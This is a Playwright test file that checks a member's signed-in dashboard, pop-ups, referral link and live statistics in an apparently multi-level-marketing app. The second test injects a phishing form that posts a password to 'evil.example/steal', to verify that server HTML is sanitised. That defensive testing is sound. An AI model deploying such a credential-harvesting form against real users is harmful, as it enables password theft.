/*
 * Checks what a member sees after signing in: the home greeting, the dashboard with its stacked
 * pop-ups, the referral link and the live statistics. A counter of dashboard requests runs through
 * the first test and shows where loaded data is reused and where a fresh request is made. The
 * second test rewrites the server's reply on its way to the page, to see how a pop-up treats form
 * markup and links. Both start as a guest on the login screen.
 */
import type { Page } from '@playwright/test';
import {
  closeHomePopUp,
  DEMO_MEMBER,
  DEMO_SITE,
  expect,
  expectRoute,
  openRoute,
  signIn,
  startAsGuest,
  test,
  topScreen,
} from './support';

/** "Dashboard" requests sent, whatever their action. */
function countDashboardRequests(page: Page): () => number {
  // The returned function reads the running count, so it can be asked again at each stage.
  // Requests sent before the listener is added are not counted.
  let count = 0;
  page.on('request', (request) => {
    // The method check leaves out a preflight OPTIONS request to the same address, which would
    // otherwise raise the count.
    if (request.method() === 'POST' && request.url().endsWith('/MobileAPP/api/Mobile/Dashboard')) count++;
  });
  return () => count;
}

test.beforeEach(async ({ page }) => {
  await startAsGuest(page);
  await openRoute(page, '/LoginView');
});

test('a member is greeted on the home page, opens the dashboard, copies the referral link and reads the live statistics', async ({
  page,
  context,
}) => {
  // The page needs these grants because the test reads the clipboard back after "Copy".
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  // Must come before signing in, since the home page's own load is the first request to count.
  const dashboardRequests = countDashboardRequests(page);
  await signIn(page, DEMO_MEMBER.id, DEMO_MEMBER.password);
  await expectRoute(page, '/MainView');

  const greeting = topScreen(page).getByRole('dialog', { name: 'Announcement' });
  await expect(greeting).toContainText('Year-end repurchase offer');
  await closeHomePopUp(page);
  expect(dashboardRequests()).toBe(1);

  await openRoute(page, '/DashboardView');
  const dashboard = topScreen(page);
  // The pop-ups stack: the birthday greeting on top, then the general one, then the claim.
  const popUp = dashboard.getByRole('dialog');
  await expect(popUp).toContainText('Happy Birthday!');
  // Clicks near the backdrop's corner. The default click point is the centre, where the dialog
  // itself lies.
  await dashboard.getByTestId('dialog-backdrop').click({ position: { x: 10, y: 10 } });
  // The same locator is looked up anew and now finds the next pop-up. It must match a single
  // dialog at each step, so a second one exposed at the same time would fail the check.
  await expect(popUp).toContainText('Year-end repurchase offer');
  await popUp.getByRole('button', { name: 'OK' }).click();
  await expect(popUp).toContainText('Your rank reward is ready');
  await popUp.getByRole('button', { name: 'OK' }).click();
  await expect(popUp).toHaveCount(0);

  await expect(dashboard.getByRole('region', { name: 'My Profile' })).toContainText('Ananya Sharma');
  await expect(dashboard.getByRole('region', { name: 'Rank Status' })).toContainText('Gold Director');
  const kyc = dashboard.getByRole('region', { name: 'KYC Status' });
  // Several entries may be approved, so the first is taken. "Pending" has no such choice and must
  // match exactly one.
  await expect(kyc.getByText('Approved').first()).toHaveCSS('color', 'rgb(76, 175, 80)');
  await expect(kyc.getByText('Pending')).toHaveCSS('color', 'rgb(244, 67, 54)');
  await expect(dashboard.getByRole('region', { name: 'TURNOVER %' })).toContainText('12 %');
  await expect(dashboard.getByRole('group', { name: 'Wallet Bal' })).toContainText('2451');
  await expect(dashboard.getByRole('group', { name: 'My Income' })).toContainText('18760');
  await expect(dashboard.getByRole('group', { name: 'My Directs' })).toContainText('7');
  await expect(dashboard.getByRole('table', { name: 'Training Links' }).locator('tbody tr')).toHaveCount(3);
  await expect(dashboard.getByRole('region', { name: 'Latest News' })).toContainText(
    'New launch: Veltora Brisa Lite',
  );
  await expect(dashboard.getByRole('region', { name: 'Important Notifications' })).toContainText(
    'Complete your KYC',
  );
  const picture = dashboard.getByRole('img', { name: 'Profile picture' });
  await expect(picture).toBeVisible();
  // A broken image can still take up space and count as visible, but its natural width is 0.
  expect(await picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  // The dashboard showed the home page's load.
  expect(dashboardRequests()).toBe(1);

  await dashboard.getByRole('button', { name: 'Copy' }).click();
  // Writing to the clipboard is asynchronous, so the text is read repeatedly until the link
  // appears.
  await expect
    .poll(() => page.evaluate(() => navigator.clipboard.readText()))
    .toBe(`${DEMO_SITE}signup?UrlIdno=Vk1aNnRxQTJ3Yk09`);

  await dashboard.getByRole('button', { name: 'Live Business Statistics' }).click();
  await expectRoute(page, '/LiveStatistics');
  const cards = topScreen(page).locator('.live-statistics__card');
  await expect(cards).toHaveCount(2);
  await expect(cards.first()).toContainText('Left Team');
  await expect(cards.last()).toContainText('Right Team');
  await expect(cards.first()).toContainText('Brought Forward CC: 1250.5');
  // The statistics are live: opening them adds one request to the earlier one, 1 + 1 = 2.
  expect(dashboardRequests()).toBe(2);

  await topScreen(page).getByRole('button', { name: 'Back' }).click();
  await expectRoute(page, '/DashboardView');
  // Back on the dashboard: the same screen, no new request and no pop-ups again.
  await expect(topScreen(page).getByRole('dialog')).toHaveCount(0);
  expect(dashboardRequests()).toBe(2);
});

test('a pop-up of server HTML shows no form fields, and its link opens outside the app', async ({ page }) => {
  // The form holds a plain paragraph beside its input and button. The paragraph is expected to
  // survive in the pop-up while the form controls go, which shows that the markup was filtered and
  // not dropped whole.
  const popUp =
    '<p>Your KYC needs a look.</p>' +
    '<form action="https://evil.example/steal" method="post"><p>Confirm your password</p>' +
    '<input type="password" name="pwd"><button type="submit">Send</button></form>' +
    `<p><a href="${DEMO_SITE}Terms.html">Read the terms</a></p>`;
  // Set up before signing in, because the greeting comes with the first dashboard load. The real
  // reply is fetched and just the first row's pop-up text is replaced; status and headers are
  // passed on.
  await page.route('**/MobileAPP/api/Mobile/Dashboard', async (route) => {
    const response = await route.fetch();
    const reply: unknown = await response.json();
    const rows = (reply as { Profiledetals?: Record<string, unknown>[] }).Profiledetals;
    if (rows?.[0]) rows[0].PopUpMsg = popUp;
    await route.fulfill({ response, json: reply });
  });
  await signIn(page, DEMO_MEMBER.id, DEMO_MEMBER.password);
  await expectRoute(page, '/MainView');
  const greeting = topScreen(page).getByRole('dialog', { name: 'Announcement' });
  await expect(greeting).toContainText('Confirm your password');
  await expect(greeting.locator('form, input, button[type="submit"]')).toHaveCount(0);

  const appPage = page.url();
  // Waiting for the new page starts together with the click; begun after it, the wait could miss
  // the event.
  const [opened] = await Promise.all([
    page.context().waitForEvent('page'),
    greeting.getByRole('link', { name: 'Read the terms' }).click(),
  ]);
  // A new page can still report a blank address at first, so its address is polled. The app's own
  // page must not have moved.
  await expect.poll(() => opened.url()).toBe(`${DEMO_SITE}Terms.html`);
  expect(page.url()).toBe(appPage);
  await expectRoute(page, '/MainView');
  await opened.close();
});
